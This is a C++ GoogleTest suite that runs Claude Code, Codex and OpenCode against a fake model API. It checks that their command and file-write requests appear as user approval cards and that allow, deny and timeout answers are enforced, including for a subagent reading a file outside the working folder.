// The real coding-agent programs at work in a party turn, each with its own default approval
// settings, against the loopback fake model API that asks them to run a command and then to write a
// file: each request reaches the party as one card event, the user's answer (or the bounded wait's
// refusal) goes back to the program, and the turn ends with the program's reply.
#include <gtest/gtest.h>

#include <poll.h>
#include <unistd.h>

#include <atomic>
#include <iostream>

#include <filesystem>
#include <fstream>
#include <functional>
#include <set>
#include <fmt/core.h>
#include <nlohmann/json.hpp>

#include "../harness_manager/fixture.hpp"
#include "../party/party_test_support.hpp"
#include "base/process.hpp"
#include "core/agents/harness_link.hpp"
#include "core/credentials/store.hpp"
#include "core/db/harness/approvals.hpp"
#include "core/mcp_server/agent_tokens.hpp"
#include "core/party/approvals.hpp"
#include "../git_reach/git_test_support.hpp"
#include "core/party/dispatcher.hpp"
#include "core/party/format.hpp"
#include "testing/fake_backend.hpp"
#include "testing/fake_model_api.hpp"
#include "testing/free_port.hpp"
#include "testing/processes.hpp"
#include "testing/peer_env.hpp"
#include "testing/scoped_env.hpp"
#include "testing/wait.hpp"

namespace core_party_programs_approvals_test {

namespace {

using namespace party_test;
using namespace std::chrono_literals;
namespace fs = std::filesystem;
using PE = party::PartyEvent;
using json = nlohmann::json;
using transport::ApprovalDecision;

fs::path npm_bin(const std::string& name) { return fs::path(KIVO_SOURCE_DIR) / "testing/npm/node_modules/.bin" / name; }

// What the user does with a card: an answer, or none (the card is left to its wait).
using Answerer = std::function<std::optional<ApprovalDecision>(const json& card)>;

struct Outcome {
  std::vector<json> events;  // Ada's, in order
  std::vector<json> asked;   // the cards shown
  std::vector<json> resolved;
  std::string reply;  // the text the turn streamed
  std::chrono::steady_clock::duration took{};
  std::string last_type() const { return events.empty() ? std::string() : events.back().value("type", ""); }
};

class ProgramAsks : public PartyDb {
 protected:
  void SetUp() override {
    PartyDb::SetUp();
    testing_support::use_private_temp_env(env_, home_.path());
    old_cwd_ = fs::current_path();
    // The party turn's working folder is the app's current folder.
    fs::current_path(work_.path());
    sql("INSERT INTO compute_providers (id, name) VALUES ('openai', 'OpenAI');"
        "INSERT INTO compute_access_modes (id, provider_id, name, api_format) VALUES ('openai-api', 'openai', 'api', 'Responses');"
        "UPDATE compute_providers SET active_mode_id = 'openai-api' WHERE id = 'openai';"
        "INSERT INTO models (id, provider, family, display_name, capabilities) VALUES ('gpt-v1', 'openai', 'gpt', 'GPT', '{}');"
        // The seat's model is the one each program runs on: Codex's configuration's own.
        "INSERT INTO model_catalog (model_version_id, provider_id, api_model_id) VALUES ('gpt-v1', 'openai', 'gpt-5.5');"
        "UPDATE agents SET provider_id = 'openai', model_id = 'gpt-v1';");
  }
  void TearDown() override {
    fs::current_path(old_cwd_);
    PartyDb::TearDown();
  }
  void seat_harness(const std::string& id, const std::string& transport, const std::optional<std::string>& binary,
                    std::optional<int> port = std::nullopt) {
    sql("INSERT INTO harnesses (id, name, binary_name, transport, configured_binary_path) VALUES ('" + id + "', '" + id + "', '" + id +
        "', '" + transport + "', " + (binary ? "'" + *binary + "'" : std::string("NULL")) + ");");
    if (port)
      sql("INSERT INTO harness_transport_config (id, host, port) VALUES ('" + id + "', '127.0.0.1', " + std::to_string(*port) + ");");
    sql("UPDATE agents SET harness_id = '" + id + "' WHERE id = 'a-ada';");
  }

  // One party turn of Ada; every card is answered by `answer` from another thread, as the user's
  // click would be.
  Outcome run(const Answerer& answer, std::shared_ptr<transport::HarnessConnections> connections = nullptr,
              std::chrono::milliseconds approval_wait = 60s, std::function<bool(const json&)> stop_after = nullptr,
              std::chrono::seconds turn_timeout = 150s) {
    auto no_model = []() -> HvExpected<party::StreamStarter> {
      return party::StreamStarter([](inference::InferenceRequest, std::stop_token) -> inference::InferenceResult<inference::InferenceStream> {
        return std::unexpected(inference::InferenceError::internal("no model streams here"));
      });
    };
    party::PartyDispatcherResources r{*pool_, nullptr, no_model, {}};
    r.agent_tokens = tokens_;
    r.harness_connections = std::move(connections);
    r.turn_timeout = turn_timeout;
    r.approvals = desk_;
    r.approval_wait = approval_wait;
    party::PartyDispatcher d(std::move(r));
    auto invocations = party::fanout_user_message(db(), party_, "make the files", {}, party::formats::resolve("forum"));
    EXPECT_TRUE(invocations);
    Outcome out;
    if (!invocations) return out;
    auto mine = std::ranges::find(*invocations, std::string("a-ada"), &party::Invocation::agent_id);
    if (mine == invocations->end()) return out;
    auto [tx, rx] = base::make_channel<PE>();
    const auto start = std::chrono::steady_clock::now();
    d.submit(party_, {*mine}, *party::session_state_from_db(db(), party_), std::move(tx), party::PartyRoundOptions{}, "");
    std::vector<std::jthread> clicks;
    while (auto e = rx.recv(std::chrono::seconds(200))) {
      if (e->agent() != std::optional<std::string_view>("a-ada")) continue;
      json j = json::parse(e->to_json());
      const std::string type = j.value("type", "");
      if (type == "approval_requested") {
        out.asked.push_back(j);
        if (j.value("wait_ms", 0) > 0) {
          if (auto decision = answer(j))
            clicks.emplace_back([desk = desk_, id = j.value("approval_id", ""), decision] {
              std::this_thread::sleep_for(100ms);
              EXPECT_TRUE(desk->answer(id, *decision));
            });
        }
      }
      if (type == "approval_resolved") out.resolved.push_back(j);
      if (type == "text_delta") out.reply += j.value("text", "");
      out.events.push_back(std::move(j));
      // The user leaves the round: the dispatcher goes with it, stopping the turn.
      if (stop_after && stop_after(out.events.back())) break;
    }
    for (auto& c : clicks) c.join();
    out.took = std::chrono::steady_clock::now() - start;
    return out;
  }

  // The shapes every outcome has: each card shows who asks and offers the program's choices, each
  // is resolved once, and the turn ends with the program's reply.
  void expect_answered_turn(const Outcome& o, size_t cards, const std::string& decided_by, const std::string& decision) {
    ASSERT_EQ(o.asked.size(), cards) << [&] {
      std::string all;
      for (const auto& e : o.events) all += e.dump() + "\n";
      return all;
    }();
    ASSERT_EQ(o.resolved.size(), cards);
    for (size_t i = 0; i < cards; ++i) {
      EXPECT_EQ(o.asked[i].value("agent_name", ""), "Ada");
      EXPECT_FALSE(o.asked[i].value("description", "").empty());
      EXPECT_FALSE(o.asked[i]["choices"].empty());
      EXPECT_EQ(o.resolved[i].value("approval_id", ""), o.asked[i].value("approval_id", ""));
      EXPECT_EQ(o.resolved[i].value("decided_by", ""), decided_by) << o.resolved[i].dump();
      EXPECT_EQ(o.resolved[i].value("decision", ""), decision);
    }
    EXPECT_EQ(o.last_type(), "agent_done") << (o.events.empty() ? "" : o.events.back().dump());
    EXPECT_NE(o.reply.find("All done here"), std::string::npos) << o.reply;
    EXPECT_EQ(desk_->waiting(), 0u);
  }

  // The card of the command names it, the card of the edit names the file and, where the program
  // gives the change, shows it as a diff before the choices.
  static void expect_cards_name(const Outcome& o, const std::string& command_part, const fs::path& file, bool diff) {
    ASSERT_GE(o.asked.size(), 2u);
    EXPECT_NE(o.asked[0].dump().find(command_part), std::string::npos) << o.asked[0].dump();
    EXPECT_NE(o.asked[1].dump().find(file.filename().string()), std::string::npos) << o.asked[1].dump();
    if (diff) {
      const auto& d = o.asked[1]["diff"];
      ASSERT_TRUE(d.is_string()) << o.asked[1].dump();
      EXPECT_NE(d.get<std::string>().find(file.filename().string()), std::string::npos) << d;
      EXPECT_NE(d.get<std::string>().find("+edited"), std::string::npos) << d;
    }
  }

  // The three turns each program takes: allowed, refused, left unanswered.
  template <class Script>
  void allow_deny_and_wait(Script script, const fs::path& ran, const fs::path& edited, const std::string& command_part,
                           std::shared_ptr<transport::HarnessConnections> connections = nullptr, bool diff = true) {
    api_.set_default_text("All done here");
    script();
    auto allowed = run([](const json&) { return ApprovalDecision::AllowOnce; }, connections);
    expect_answered_turn(allowed, 2, "user", "allow_once");
    expect_cards_name(allowed, command_part, edited, diff);
    EXPECT_TRUE(fs::exists(ran));
    EXPECT_TRUE(fs::exists(edited));
    fs::remove(ran);
    fs::remove(edited);

    script();
    auto denied = run([](const json&) { return ApprovalDecision::Deny; }, connections);
    expect_answered_turn(denied, 2, "user", "deny");
    EXPECT_FALSE(fs::exists(ran));
    EXPECT_FALSE(fs::exists(edited));

    script();
    auto unanswered = run([](const json&) { return std::nullopt; }, connections, 2s);
    expect_answered_turn(unanswered, 2, "timeout", "deny");
    for (const auto& card : unanswered.asked) EXPECT_EQ(card.value("wait_ms", 0), 2000);
    EXPECT_FALSE(fs::exists(ran));
    EXPECT_FALSE(fs::exists(edited));
    EXPECT_LT(unanswered.took, 90s);
  }

  void claude_environment(testing_support::ScopedEnv& env) {
    env.set("HOME", home_.path().c_str());
    env.set("ANTHROPIC_BASE_URL", api_.base_url().c_str());
    env.set("ANTHROPIC_API_KEY", "dummy");
    env.set("CLAUDE_CODE_DISABLE_NONESSENTIAL_TRAFFIC", "1");
  }
  // Claude Code's turn: its shell tool, then its file writer, then the reply.
  void claude_script(const fs::path& ran, const fs::path& edited) {
    api_.push({.tool_name = "Bash", .tool_input_json = json{{"command", "touch " + ran.string()}, {"description", "Make a file"}}.dump(),
               .only_when = R"("name":"Bash")"});
    api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", edited.string()}, {"content", "edited\n"}}.dump(),
               .only_when = R"("name":"Write")"});
  }

  // `codex app-server` on a free port with its own default approval settings (and `settings`, lines
  // of its configuration), connected through the harness manager.
  // On `model` (the seat's too): gpt-5.5 calls Codex's tools as functions, gpt-6.1-sol from the
  // JavaScript of its code-mode "exec" tool.
  std::shared_ptr<transport::HarnessConnections> start_codex(const std::string& settings = "", const std::string& model = "gpt-5.5") {
    fs::create_directories(home_ / "codex");
    fs::create_directories(home_ / "tmp");
    sql("UPDATE model_catalog SET api_model_id = '" + model + "' WHERE model_version_id = 'gpt-v1';");
    std::ofstream(home_ / "codex/config.toml") << "model = \"" << model << "\"\nmodel_provider = \"fake\"\n" << settings <<
                                                  "[features]\nplugins = false\n[analytics]\nenabled = false\n"
                                                  "[model_providers.fake]\nname = \"fake\"\nbase_url = \""
                                               << api_.base_url() << "/v1\"\nwire_api = \"responses\"\nenv_key = \"FAKE_API_KEY\"\n";
    const uint16_t port = testing_support::free_loopback_port();
    base::ProcessOptions o;
    o.argv = {npm_bin("codex").string(), "app-server", "--listen", "ws://127.0.0.1:" + std::to_string(port)};
    o.env_set = {{"HOME", home_.path().string()}, {"CODEX_HOME", (home_ / "codex").string()}, {"FAKE_API_KEY", "dummy"},
                 {"TMPDIR", (home_ / "tmp").string()}};
    o.cwd = work_.path();
    o.stdout_mode = o.stderr_mode = base::Stdio::Null;
    auto server = base::Process::spawn(o);
    EXPECT_TRUE(server) << server.error().message;
    if (!server) return nullptr;
    codex_ = std::move(*server);
    seat_harness("codex", "websocket", std::nullopt, port);
    harness_manager::ConnectionSettings s;
    s.connect_timeout = 5s;
    s.handshake_timeout = 10s;
    s.credentials = std::make_shared<credentials::MemoryCredentialStore>();
    auto manager = harness_manager::HarnessManager::create(*pool_, s);
    EXPECT_TRUE(manager) << manager.error().to_string();
    if (!manager) return nullptr;
    manager_ = *manager;
    EXPECT_TRUE(testing_support::eventually([&] { return manager_->connect("codex").has_value(); }, 30s));
    return transport::connections_of(manager_);
  }
  void codex_script(const fs::path& ran, const fs::path& edited) {
    api_.push({.tool_name = "exec_command",
               .tool_input_json =
                   json{{"cmd", "touch " + ran.string()}, {"sandbox_permissions", "require_escalated"}, {"justification", "Make a file"}}.dump(),
               .tool_ending = "exec_command"});
    api_.push({.tool_name = "apply_patch",
               .tool_input_json = "*** Begin Patch\n*** Add File: " + edited.string() + "\n+edited\n*** End Patch\n",
               .tool_ending = "apply_patch",
               .freeform = true});
  }

  // Codex's next turn runs a command it asks to run outside its sandbox: `began` made at once,
  // `later` after `seconds`.
  // Codex's next turn runs a command that makes `began`, waits until the test lets it go
  // (`let_go`), then makes `later`.
  void codex_waits(const fs::path& began, const fs::path& later) {
    api_.push({.tool_name = "exec_command",
               .tool_input_json = json{{"cmd", testing_support::command_until_let_go(began, go_on(), later)},
                                       {"sandbox_permissions", "require_escalated"},
                                       {"justification", "Wait, then make a file"},
                                       {"yield_time_ms", 30000}}
                                      .dump(),
               .tool_ending = "exec_command"});
  }
  // Where a command waiting to be let go looks (testing_support::command_until_let_go).
  fs::path go_on() const { return work_ / "go-on"; }
  // Lets the waiting commands go on, then waits as long as a command still there would take to make
  // its later file: a stopped one makes none.
  void let_go() {
    std::ofstream(go_on()).put('\n');
    std::this_thread::sleep_for(2s);
  }
  // Claude Code's next turn is a long answer, streamed slowly; it is mid-answer once its request is
  // in (it shows its answer once the model's stream has ended).
  void claude_answers_at_length() {
    std::string long_answer;
    for (int i = 0; i < 400; ++i) long_answer += "word ";
    api_.push({.text = long_answer, .pieces = 400, .pause = 50ms, .only_when = R"("name":"Bash")"});
  }
  bool claude_answering() const {
    return std::ranges::any_of(api_.bodies("/v1/messages"), [](const std::string& b) { return b.find(R"("name":"Bash")") != std::string::npos; });
  }

  // `opencode serve` in the working folder, Ada's model its fake provider's, with `permission` (a
  // JSON object's text) as its own permission settings when given; the port, or 0.
  int start_opencode(const std::string& permission = "", const std::string& password = "") {
    sql("INSERT INTO compute_providers (id, name) VALUES ('fake', 'Fake');"
        "INSERT INTO compute_access_modes (id, provider_id, name, api_format) VALUES ('fake-api', 'fake', 'api', 'ChatCompletions');"
        "UPDATE compute_providers SET active_mode_id = 'fake-api' WHERE id = 'fake';"
        "INSERT INTO models (id, provider, family, display_name, capabilities) VALUES ('fake-v1', 'fake', 'x', 'X', '{}');"
        "INSERT INTO model_catalog (model_version_id, provider_id, api_model_id) VALUES ('fake-v1', 'fake', 'fake-model');"
        "UPDATE agents SET provider_id = 'fake', model_id = 'fake-v1' WHERE id = 'a-ada';");
    std::ofstream(work_ / "opencode.json") << R"({"provider":{"fake":{"npm":"@ai-sdk/openai-compatible","name":"Fake",)"
                                           << R"("options":{"baseURL":")" << api_.base_url() << R"(/v1","apiKey":"dummy"},)"
                                           << R"("models":{"fake-model":{"name":"Fake Model"}}}},"model":"fake/fake-model")"
                                           << (permission.empty() ? "" : ",\"permission\":" + permission) << "}";
    const int port = testing_support::free_loopback_port();
    base::ProcessOptions o;
    o.argv = {npm_bin("opencode").string(), "serve", "--port", std::to_string(port), "--hostname", "127.0.0.1"};
    o.cwd = work_.path();
    o.env_set = {{"HOME", home_.path().string()}, {"OPENCODE_DISABLE_MODELS_FETCH", "1"}, {"npm_config_registry", npm_registry_.base_url()}};
    o.env_unset = {"OPENCODE_SERVER_USERNAME", "OPENCODE_SERVER_PASSWORD"};
    if (!password.empty()) {
      o.env_unset = {"OPENCODE_SERVER_USERNAME"};
      o.env_set["OPENCODE_SERVER_PASSWORD"] = password;
    }
    o.stdout_mode = base::Stdio::Pipe;
    o.stderr_mode = base::Stdio::Null;
    auto server = base::Process::spawn(o);
    if (!server) return 0;
    std::string out;
    const auto deadline = std::chrono::steady_clock::now() + 60s;
    while (out.find("listening on") == std::string::npos && std::chrono::steady_clock::now() < deadline) {
      char buf[512];
      const ssize_t n = ::read(server->stdout_fd(), buf, sizeof buf);
      if (n <= 0) break;
      out.append(buf, size_t(n));
    }
    opencode_ = std::move(*server);
    return out.find("listening on") == std::string::npos ? 0 : port;
  }
  // `opencode serve` started as start_opencode does and seated as Ada's program, reached without a
  // server password of the user's own (cleared from this process's environment while `env` lasts).
  bool seat_opencode(testing_support::ScopedEnv& env, const std::string& permission = "") {
    const int port = start_opencode(permission);
    if (port <= 0) return false;
    seat_harness("opencode", "opencode", std::nullopt, port);
    env.set("OPENCODE_SERVER_USERNAME", nullptr);
    env.set("OPENCODE_SERVER_PASSWORD", nullptr);
    return true;
  }
  // OpenCode asks before it reaches outside its folder.
  void opencode_script(const fs::path& ran, const fs::path& edited) {
    api_.push({.tool_name = "bash", .tool_input_json = json{{"command", "touch " + ran.string()}, {"description", "Make a file"}}.dump(),
               .only_when = R"("name":"bash")"});
    api_.push({.tool_name = "write", .tool_input_json = json{{"filePath", edited.string()}, {"content", "edited\n"}}.dump(),
               .only_when = R"("name":"write")"});
  }

  // A round of the agents' seats, stopped by the user once `at_work` holds (every card allowed
  // meanwhile), while the command that would write `later` runs: the notes the stop sent. The
  // round ends with its "round_completed" and no failure.
  std::vector<std::string> stop_when(const std::vector<std::string>& agents, const std::function<bool()>& at_work, const fs::path& later,
                                     std::shared_ptr<transport::HarnessConnections> connections = nullptr) {
    auto no_model = []() -> HvExpected<party::StreamStarter> {
      return party::StreamStarter([](inference::InferenceRequest, std::stop_token) -> inference::InferenceResult<inference::InferenceStream> {
        return std::unexpected(inference::InferenceError::internal("no model streams here"));
      });
    };
    party::PartyDispatcherResources r{*pool_, nullptr, no_model, {}};
    r.agent_tokens = tokens_;
    r.harness_connections = std::move(connections);
    r.approvals = desk_;
    party::PartyDispatcher d(std::move(r));
    auto invocations = party::fanout_user_message(db(), party_, "make the files", {}, party::formats::resolve("forum"));
    EXPECT_TRUE(invocations);
    if (!invocations) return {};
    std::erase_if(*invocations, [&](const party::Invocation& i) { return std::ranges::find(agents, i.agent_id) == agents.end(); });
    EXPECT_EQ(invocations->size(), agents.size());
    auto [tx, rx] = base::make_channel<PE>();
    d.submit(party_, *invocations, *party::session_state_from_db(db(), party_), std::move(tx), party::PartyRoundOptions{}, "");
    std::vector<json> events;
    const auto seen = [&] {
      std::string all;
      for (const auto& e : events) all += e.dump().substr(0, 200) + "\n";
      return all;
    };
    const auto until = std::chrono::steady_clock::now() + 90s;
    while (!at_work()) {
      if (std::chrono::steady_clock::now() > until) {
        ADD_FAILURE() << "the programs were not at work in time\n" << seen();
        return {};
      }
      auto e = rx.recv(500ms);
      if (!e && e.error() == base::RecvError::Timeout) continue;
      if (!e) {
        ADD_FAILURE() << "the round ended before the programs were at work\n" << seen();
        return {};
      }
      json j = json::parse(e->to_json());
      if (j.value("type", "") == "approval_requested" && j.value("wait_ms", 0) > 0) {
        EXPECT_TRUE(desk_->answer(j.value("approval_id", ""), ApprovalDecision::AllowOnce));
      }
      EXPECT_NE(j.value("type", ""), "agent_done") << seen();
      events.push_back(std::move(j));
    }
    EXPECT_TRUE(process_with(later.string())) << "the command is not running\n" << seen();

    stopped_at_ = std::chrono::steady_clock::now();
    EXPECT_TRUE(d.stop_session(party_));
    std::vector<std::string> notes;
    std::string last;
    while (auto e = rx.recv(30s)) {
      if (e->type == PE::Type::ModeratorNote) {
        notes.push_back(e->note);
        log_since_stop("the stop's line");
      }
      EXPECT_NE(e->type, PE::Type::AgentError) << e->to_json();
      last = e->to_json();
    }
    EXPECT_EQ(last, PE::round_completed(party_).to_json());
    EXPECT_EQ(desk_->waiting(), 0u);
    return notes;
  }
  // How long after the stop something happened, in the test's log (a figure, not a verdict).
  void log_since_stop(const std::string& what) const {
    const auto ms = std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::steady_clock::now() - stopped_at_).count();
    std::cout << "[timing] " << what << " " << ms << " ms after the stop" << std::endl;
    testing::Test::RecordProperty(what, static_cast<int>(ms));
  }
  std::chrono::steady_clock::time_point stopped_at_{};
  // Whether any process on the machine has `marker` in its command line: a command the program
  // left behind may have been handed to another parent.
  static std::string processes_with(const std::string& marker) {
    std::string out;
    for (const auto& entry : fs::directory_iterator("/proc")) {
      const pid_t pid = std::atoi(entry.path().filename().c_str());
      if (pid <= 0) continue;
      std::string all = testing_support::command_line_of(pid);
      if (all.find(marker) == std::string::npos) continue;
      std::ranges::replace(all, '\0', ' ');
      out += entry.path().filename().string() + ": " + all + "\n";
    }
    return out;
  }
  static bool process_with(const std::string& marker) { return testing_support::some_process_runs(marker); }

  // The hidden entries of a folder: where a sandbox that protects a writable root's `.git` and
  // `.codex` leaves the empty folders it mounts over them.
  static std::set<std::string> hidden_in(const fs::path& folder) {
    std::set<std::string> out;
    std::error_code ec;
    for (auto it = fs::directory_iterator(folder, ec); !ec && it != fs::directory_iterator(); it.increment(ec))
      if (const std::string name = it->path().filename().string(); name.starts_with(".")) out.insert(name);
    return out;
  }

  // A file change Codex makes without asking still shows on the seat's cards, folded as answered by
  // the program, with what it changed; a change Codex asked about shows once, as the user answered it.
  // Codex runs with `settings` (its own configuration's lines); `asked` is the change it asks about,
  // if any, `itself` the one it makes without asking. Nothing of its sandbox is left in /tmp or in
  // the test's temporary folders.
  void expect_change_codex_allowed_itself(const std::string& settings, const std::optional<fs::path>& asked, const fs::path& itself) {
    const std::vector<fs::path> shared{"/tmp", work_.path().parent_path(), home_ / "tmp"};
    std::vector<std::set<std::string>> before;
    for (const auto& f : shared) before.push_back(hidden_in(f));
    auto connections = start_codex(settings);
    ASSERT_TRUE(connections);
    api_.set_default_text("All done here");
    std::vector<fs::path> changed;
    if (asked) changed.push_back(*asked);
    changed.push_back(itself);
    for (const fs::path& p : changed)
      api_.push({.tool_name = "apply_patch", .tool_input_json = "*** Begin Patch\n*** Add File: " + p.string() + "\n+made\n*** End Patch\n",
                 .tool_ending = "apply_patch", .freeform = true});
    auto o = run([](const json&) { return ApprovalDecision::AllowOnce; }, connections);
    const auto all = [&] {
      std::string out;
      for (const auto& e : o.events) out += e.dump().substr(0, 400) + "\n";
      return out;
    };
    ASSERT_EQ(o.asked.size(), changed.size()) << all();
    ASSERT_EQ(o.resolved.size(), changed.size()) << all();
    if (asked) {
      EXPECT_EQ(o.asked[0].value("path", ""), asked->string()) << o.asked[0].dump();
      EXPECT_EQ(o.resolved[0].value("decided_by", ""), "user");
    }
    // The one Codex allowed itself: what it changed, with its diff, no choices and no wait, resolved
    // at once as the program's own answer.
    const json& shown = o.asked.back();
    EXPECT_EQ(shown.value("tool_name", ""), "file_change") << shown.dump();
    EXPECT_EQ(shown.value("path", ""), itself.string()) << shown.dump();
    EXPECT_EQ(shown.value("description", ""), "Change " + itself.string()) << shown.dump();
    ASSERT_TRUE(shown["diff"].is_string()) << shown.dump();
    EXPECT_NE(shown["diff"].get<std::string>().find("+made"), std::string::npos) << shown.dump();
    EXPECT_EQ(shown["choices"], json::array()) << shown.dump();
    EXPECT_EQ(shown.value("wait_ms", -1), 0) << shown.dump();
    EXPECT_EQ(o.resolved.back().value("approval_id", ""), shown.value("approval_id", ""));
    EXPECT_EQ(o.resolved.back().value("decided_by", ""), "program") << o.resolved.back().dump();
    EXPECT_EQ(o.resolved.back().value("decision", ""), "allow_once");
    for (const fs::path& p : changed) EXPECT_TRUE(fs::exists(p)) << p;
    EXPECT_EQ(o.last_type(), "agent_done") << all();
    EXPECT_EQ(desk_->waiting(), 0u);
    manager_->shutdown();
    for (size_t i = 0; i < shared.size(); ++i) EXPECT_EQ(hidden_in(shared[i]), before[i]) << shared[i];
  }

  // Goes last, after the programs: what Codex's sandbox makes in /tmp goes with the test.
  testing_support::SystemTempFolders system_temp_{{testing_support::SystemTempFolders::codex_sandbox()}};
  testing_support::FakeModelApi api_;
  testing_support::TempDir home_;
  testing_support::TempDir work_;
  testing_support::TempDir outside_;
  testing_support::ScopedEnv env_;
  fs::path old_cwd_;
  std::shared_ptr<mcp_server::AgentTokenRegistry> tokens_ = std::make_shared<mcp_server::AgentTokenRegistry>();
  std::shared_ptr<party::ApprovalDesk> desk_ = std::make_shared<party::ApprovalDesk>();
  testing_support::FakeBackend npm_registry_;
  std::optional<base::Process> codex_;
  std::optional<base::Process> opencode_;
  std::shared_ptr<harness_manager::HarnessManager> manager_;
};

TEST_F(ProgramAsks, ClaudeCodeAsksAndTakesTheAnswer) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  seat_harness("claude", "process", npm_bin("claude").string());
  const fs::path ran = work_ / "ran.txt", edited = work_ / "edited.txt";
  allow_deny_and_wait([&] { claude_script(ran, edited); }, ran, edited, "touch");
  // The turns' sessions are not left behind in the program's own store.
  size_t sessions = 0;
  std::error_code ec;
  for (auto it = fs::recursive_directory_iterator(home_ / ".claude/projects", ec); !ec && it != fs::recursive_directory_iterator();
       it.increment(ec))
    sessions += it->path().extension() == ".jsonl";
  EXPECT_EQ(sessions, 0u);
}

TEST_F(ProgramAsks, CodexAsksAndTakesTheAnswer) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  const fs::path ran = work_ / "ran.txt", edited = work_ / "edited.txt";
  allow_deny_and_wait([&] { codex_script(ran, edited); }, ran, edited, "touch", connections);
  manager_->shutdown();
}

TEST_F(ProgramAsks, OpenCodeAsksAndTakesTheAnswer) {
  if (!fs::exists(npm_bin("opencode"))) GTEST_SKIP() << "opencode is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  ASSERT_TRUE(seat_opencode(env));
  const fs::path ran = outside_ / "ran.txt", edited = outside_ / "edited.txt";
  // OpenCode asks to reach the folder outside, not to make the change itself: no diff on its card.
  allow_deny_and_wait([&] { opencode_script(ran, edited); }, ran, edited, outside_.path().filename().string(), nullptr, false);
}

// OpenCode's `task` subagent reads a file outside the folder: its `external_directory` request,
// made in its own session under the seat's, reaches Ada's cards named as the subagent's, and the
// answer reaches it: allowed, the file's words reach the model; refused, they never do. What the
// subagent does shows under Ada's seat, and the turn ends with the seat's reply.
TEST_F(ProgramAsks, OpenCodeSubagentsRequestIsTheSeats) {
  if (!fs::exists(npm_bin("opencode"))) GTEST_SKIP() << "opencode is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  ASSERT_TRUE(seat_opencode(env));
  api_.set_default_text("All done here");
  const fs::path secret = outside_ / "notes.txt";
  std::ofstream(secret) << "words-from-outside-4711\n";
  const auto script = [&] {
    api_.push({.tool_name = "task",
               .tool_input_json =
                   json{{"description", "Read the notes"}, {"prompt", "read " + secret.string()}, {"subagent_type", "general"}}.dump(),
               .only_when = R"("name":"task")"});
    api_.push({.tool_name = "read", .tool_input_json = json{{"filePath", secret.string()}}.dump(), .only_when = R"("name":"read")"});
  };
  const auto read_by_model = [&] {
    return std::ranges::any_of(api_.bodies("/v1/chat/completions"),
                               [](const std::string& b) { return b.find("words-from-outside-4711") != std::string::npos; });
  };
  const auto subagent_read = [](const Outcome& o) {
    return std::ranges::any_of(o.events, [](const json& e) {
      return e.value("type", "") == "tool_use_started" && e.value("tool_name", "") == "read (subagent general)";
    });
  };
  for (const auto decision : {ApprovalDecision::Deny, ApprovalDecision::AllowOnce}) {
    script();
    auto o = run([&](const json&) { return decision; });
    const std::string name = decision == ApprovalDecision::AllowOnce ? "allow_once" : "deny";
    expect_answered_turn(o, 1, "user", name);
    EXPECT_EQ(o.asked[0].value("tool_name", ""), "external_directory") << o.asked[0].dump();
    EXPECT_TRUE(o.asked[0].value("description", "").starts_with("subagent general: external_directory: ")) << o.asked[0].dump();
    EXPECT_NE(o.asked[0].value("description", "").find(outside_.path().filename().string()), std::string::npos) << o.asked[0].dump();
    EXPECT_TRUE(subagent_read(o));
    EXPECT_EQ(read_by_model(), decision == ApprovalDecision::AllowOnce);
  }
}

// What each real program does without a card (a command OpenCode and Codex run in the working
// folder under their own settings, a file Claude Code reads there) shows as it starts, with what it
// works on as the program names it and what kind of work it is, and ends with its result: no card
// is shown for it. Codex says its command runs in its sandbox.
TEST_F(ProgramAsks, WorkDoneWithoutACardShowsWhatItWorksOn) {
  for (const char* program : {"codex", "claude", "opencode"})
    if (!fs::exists(npm_bin(program))) GTEST_SKIP() << program << " is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  api_.set_default_text("All done here");
  std::ofstream(work_ / "notes.txt") << "some notes\n";
  struct Case {
    const char* program;
    std::string target, kind;
    bool sandboxed;
  };
  const fs::path notes = work_ / "notes.txt";
  for (const auto& c : {Case{"claude", notes.string(), "read", false}, Case{"opencode", "ls -a", "command", false},
                        Case{"codex", "ls -a", "command", true}}) {
    SCOPED_TRACE(c.program);
    testing_support::ScopedEnv env;
    std::shared_ptr<transport::HarnessConnections> connections;
    if (std::string(c.program) == "claude") {
      claude_environment(env);
      seat_harness("claude", "process", npm_bin("claude").string());
      api_.push({.tool_name = "Read", .tool_input_json = json{{"file_path", notes.string()}}.dump(), .only_when = R"("name":"Read")"});
    } else if (std::string(c.program) == "opencode") {
      ASSERT_TRUE(seat_opencode(env));
      api_.push({.tool_name = "bash", .tool_input_json = json{{"command", "ls -a"}, {"description", "List the files"}}.dump(),
                 .only_when = R"("name":"bash")"});
    } else {
      // Its sandbox writes in the working folder only: one that may write in /tmp leaves its empty
      // mount points (.git, .codex, ...) there, in every other test's way.
      connections = start_codex("approval_policy = \"on-request\"\nsandbox_mode = \"workspace-write\"\n[sandbox_workspace_write]\n"
                                "exclude_slash_tmp = true\nexclude_tmpdir_env_var = true\n");
      ASSERT_TRUE(connections);
      api_.push({.tool_name = "exec_command", .tool_input_json = json{{"cmd", "ls -a"}}.dump(), .tool_ending = "exec_command"});
    }
    auto o = run([](const json& card) -> std::optional<ApprovalDecision> {
      ADD_FAILURE() << "asked: " << card.dump();
      return ApprovalDecision::Deny;
    }, connections);
    std::string all;
    for (const auto& e : o.events) all += e.dump().substr(0, 300) + "\n";
    EXPECT_TRUE(o.asked.empty()) << all;
    auto started = std::ranges::find_if(o.events, [&](const json& e) {
      return e.value("type", "") == "tool_use_started" && e.value("target", "").find(c.target) != std::string::npos;
    });
    ASSERT_NE(started, o.events.end()) << all;
    EXPECT_EQ(started->value("kind", ""), c.kind) << started->dump();
    EXPECT_EQ(started->value("sandboxed", false), c.sandboxed) << started->dump();
    const std::string id = started->value("tool_call_id", "");
    EXPECT_TRUE(std::any_of(started, o.events.end(), [&](const json& e) {
      return e.value("type", "") == "tool_executed" && e.value("tool_call_id", "") == id && !e.value("failed", false);
    })) << all;
    EXPECT_EQ(o.last_type(), "agent_done") << all;
    if (manager_) manager_->shutdown();
    manager_.reset();
    codex_.reset();
    opencode_.reset();
  }
}

